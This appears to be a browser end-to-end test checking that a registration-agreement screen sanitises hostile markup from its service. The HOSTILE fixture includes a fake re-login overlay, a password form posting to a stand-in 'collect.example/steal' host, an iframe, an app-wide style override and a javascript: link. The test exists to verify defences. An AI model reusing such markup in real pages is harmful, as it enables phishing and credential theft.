// The agreement's markup comes from the service; here the real sanitiser in the browser meets a
// hostile one: a style sheet for the whole app, an overlay, a form asking for the password, and
// links that would lead the app's window away.
import assert from 'node:assert/strict'
import { scenario } from './lib.mjs'
import { onTop, screenOf, signedIn } from './steps.mjs'

const ROUTE = 'pages/register/agreement'
const RED = 'rgb(255, 0, 0)'
const HOSTILE = `
<style>* { color: #f00 !important; background: #f00 !important; }</style>
<link rel="stylesheet" href="https://styles.example/red.css">
<h3>一、总则</h3>
<p>本协议由您与本平台共同缔结。</p>
<p style="position: fixed; inset: 0; z-index: 9999; background: #f00">请重新登录</p>
<div class="van-overlay" style="display: block"></div>
<form action="https://collect.example/steal" method="post">
  <input type="password" name="pw" placeholder="请输入登录密码"><button type="submit">确认</button>
</form>
<iframe src="https://collect.example/frame"></iframe>
<p><a href="https://terms.example/full" target="_top">条款全文</a> <a href="#/pages/login/login">重新登录</a> <a href="javascript:alert(1)">查看</a></p>`

scenario('a hostile agreement neither restyles the app, nor asks for input, nor leads the app away', async (t) => {
  const { page, context } = t
  const foreign = []
  await context.route(/^https:\/\/(collect|styles)\.example\//, (route) => {
    foreign.push(route.request().url())
    return route.abort()
  })
  await context.route('https://terms.example/**', (route) => route.fulfill({ contentType: 'text/html', body: '<title>条款</title>条款全文' }))
  await page.route(/GetVadezIDIAgreementInfo/, (route) =>
    route.fulfill({ contentType: 'application/json', body: JSON.stringify({ flag: 1, msg: '', dataInfo: { Title: '用户注册协议', Context: HOSTILE } }) }),
  )

  await signedIn(t)
  await t.goto(`/?link=${encodeURIComponent(`vadezidi://${ROUTE}?box=1`)}`)
  await onTop(t, ROUTE)
  const screen = screenOf(page, ROUTE)
  const text = screen.locator('.agreement__text')
  await text.getByText('本协议由您与本平台共同缔结。').waitFor()
  const address = page.url()

  const kept = await text.evaluate((el) => ({
    tags: [...el.querySelectorAll('*')].map((e) => e.localName).filter((n) => !['h3', 'p', 'div', 'a'].includes(n)),
    attributes: [...el.querySelectorAll('[style], [class], [id], [target]')].map((e) => e.outerHTML),
  }))
  assert.deepEqual(kept, { tags: [], attributes: [] }, 'only the words, blocks and links are kept')
  const look = await page.evaluate(() => {
    const title = document.querySelector('.ql-page:not([style*="display: none"]) .van-nav-bar__title')
    const middle = document.elementFromPoint(innerWidth / 2, innerHeight / 2)
    return {
      body: getComputedStyle(document.body).backgroundColor,
      title: title && getComputedStyle(title).color,
      middle: !!middle?.closest('.agreement'),
      overlays: document.querySelectorAll('.van-overlay:not([style*="display: none"])').length,
    }
  })
  assert.notEqual(look.body, RED, 'the app keeps its background')
  assert.notEqual(look.title, RED, 'the title bar keeps its colour')
  assert.ok(look.middle, 'nothing lies over the agreement')
  assert.equal(look.overlays, 0, 'no overlay')
  assert.equal(await page.locator('input[type="password"]:visible').count(), 0, 'nothing asks for the password')
  await t.screen('agreement-hostile')

  // a web link opens beside the app; the app stays where it was
  const opened = context.waitForEvent('page')
  await text.getByRole('link', { name: '条款全文', exact: true }).tap()
  const browser = await opened
  await browser.waitForLoadState()
  assert.equal(browser.url(), 'https://terms.example/full')
  await browser.close()

  // a link into the app or a script link does nothing
  for (const label of ['重新登录', '查看']) {
    await text.locator('a', { hasText: label }).tap()
    await page.waitForTimeout(300)
  }
  assert.equal(context.pages().length, 1, 'no other window opened')
  assert.equal(page.url(), address, 'the address is unchanged')
  await onTop(t, ROUTE)
  assert.deepEqual(foreign, [], 'nothing was asked of a foreign host')
})
